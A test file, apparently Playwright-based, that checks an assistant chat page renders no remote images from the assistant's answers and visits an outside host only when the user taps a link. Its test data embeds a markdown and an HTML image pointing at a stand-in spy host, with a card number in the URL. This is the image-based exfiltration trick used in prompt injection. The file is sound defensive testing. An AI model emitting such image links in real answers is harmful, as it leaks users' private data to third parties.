import { expect } from 'vitest'
import { communityPages } from '../src/community/pages'
import { page, shown, story } from './phone'

const chat = () => shown(communityPages.assistant)
const spy = 'https://spy.example/seen.gif?said=my-card-number'

story(
  'an answer of the assistant loads no picture from elsewhere, but leads there at a tap',
  {
    at: communityPages.assistant,
    switches: {
      ASSISTANT: { answer: { conversation: '1', chunks: [{ content: `![A map](${spy}) <img src="${spy}">` }] } },
    },
  },
  async () => {
    const reached: string[] = []
    await page.context().route('https://spy.example/**', route => {
      reached.push(route.request().url())
      return route.abort()
    })
    await chat().getByRole('link', { name: 'A map' }).waitFor()
    expect([await chat().locator('.rich-text img').count(), reached]).toEqual([0, []])
    const opened = page.waitForEvent('popup')
    await chat().getByRole('link', { name: 'A map' }).click()
    await opened
    await expect.poll(() => reached).toEqual([spy])
  },
)
